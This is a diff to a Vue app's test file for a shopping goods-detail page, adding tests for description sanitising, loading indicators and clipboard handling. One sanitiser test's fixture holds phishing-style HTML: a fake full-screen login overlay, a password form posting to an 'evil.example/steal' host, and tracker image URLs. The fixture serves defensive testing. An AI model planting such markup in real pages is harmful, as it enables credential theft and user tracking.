@@ -1,10 +1,10 @@
 import { beforeEach, describe, expect, it, vi } from 'vitest'
 import { defineComponent, h } from 'vue'
 import { advance, flush, mountApp, tapText, type TestApp } from '../helpers/app'
-import { loadingShown, maskGone, toastTexts } from '../helpers/notices'
+import { appMaskUp, loadingShown, maskGone, toastTexts } from '../helpers/notices'
 import { createSandbox } from '../../server/app'
 import { callHook } from '../../src/runtime/stack'
-import { navigateTo } from '../../src/runtime'
+import { navigateTo, showLoading } from '../../src/runtime'
 import { setTransport } from '../../src/platform/http'
 import { settings } from '../../src/config/settings'
 import { pressPreviewAction } from '../../src/platform/media'
@@ -155,6 +155,7 @@ describe('mall goods detail', () => {
     navigateTo(DETAIL)
     await flush()
     await maskGone()
+    expect(t.page()!.querySelector('[role=status]')).toBeNull()
     expect(t.text()).toContain('￥0.00')
     expect(t.text()).toContain('立即购买')
     expect(t.text()).not.toContain('商品不存在')
@@ -177,6 +178,66 @@ describe('mall goods detail', () => {
     await advance(1)
     expect(opened()).toEqual(['https://www.example.com/origin'])
     expect(top(t)?.route).toBe('pages/zysc/index/commoditydetail')
+  })
+
+  it('the description is drawn under the rich-text policy: nothing in it restyles, covers, submits or fetches', async () => {
+    const descrition = [
+      '<p>产地直发</p>',
+      '<style>*{background:red!important}.mall-detail__bar{display:none!important}</style>',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">请重新登录<a href="https://evil.example/login">去登录</a></div>',
+      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>确定</button></form>',
+      '<img src="https://img.example/d.png" srcset="https://tracker.example/d.png 2x" style="background:url(https://tracker.example/bg.png)">',
+    ].join('')
+    const t = await open(DETAIL, { scripts: [find({ descrition })] })
+    const box = t.page()!.querySelector<HTMLElement>('.mall-detail__html')!
+    expect(box.textContent).toContain('请重新登录')
+    expect(box.querySelectorAll('style, form, input, button, [style], [class], [srcset]')).toHaveLength(0)
+    expect([...box.querySelectorAll('img')].map((i) => [i.getAttribute('src'), i.getAttribute('loading')])).toEqual([['https://img.example/d.png', 'lazy']])
+    // its link is still a link of the description: the system browser, never the app's window
+    await tapText('去登录')
+    await advance(500)
+    expect(t.calls().filter((c) => c.api === 'openURL').map((c) => c.args[0])).toEqual(['https://evil.example/login'])
+    expect(t.stack().map((s) => s.route)).toEqual(['pages/zysc/index/commoditydetail'])
+  })
+
+  it('draws its own loading sign while the goods request is out, and the body once it is answered', async () => {
+    const t = await open(DETAIL, { scripts: [{ ...find(), delay: 3000 }] })
+    const status = () => t.page()!.querySelector('[role=status]')
+    expect(status()?.textContent).toContain('加载中...')
+    expect(t.text()).not.toContain('立即购买')
+    await advance(3000)
+    expect(status()).toBeNull()
+    expect(t.text()).toContain('立即购买')
+  })
+
+  it('its answered request closes its own loading mask only, not one opened after it', async () => {
+    await open(DETAIL, { scripts: [{ ...find(), delay: 3000 }] })
+    expect(appMaskUp()).toBe(true)
+    const later = showLoading('提交中...')
+    // the reply, and any closing transition
+    await advance(4000)
+    expect(appMaskUp()).toBe(true)
+    expect(document.querySelector('.van-toast--loading')?.textContent).toContain('提交中...')
+    later.close()
+    await maskGone()
+  })
+
+  it.each([
+    ['the long press on the title', async () => {
+      const title = [...document.querySelectorAll('h1')].find((e) => e.textContent === '自营 竹纤维洗碗巾')!
+      title.dispatchEvent(new Event('touchstart', { bubbles: true }))
+      await advance(600)
+    }],
+    ['"文案分享"', () => tapText('文案分享')],
+    ['"立即分享"', () => tapText('立即分享')],
+  ])('a refused clipboard write after %s shows no "复制成功"', async (_, copyBy) => {
+    const t = await open(DETAIL, { scripts: [find()] })
+    t.device.clipboardDenied = true
+    await copyBy()
+    await flush()
+    expect(copied(t)).toHaveLength(1)
+    expect(t.device.clipboard).toBe('')
+    expect(toastTexts()).not.toContain('复制成功')
   })
 
   it('a long press on the title copies it', async () => {
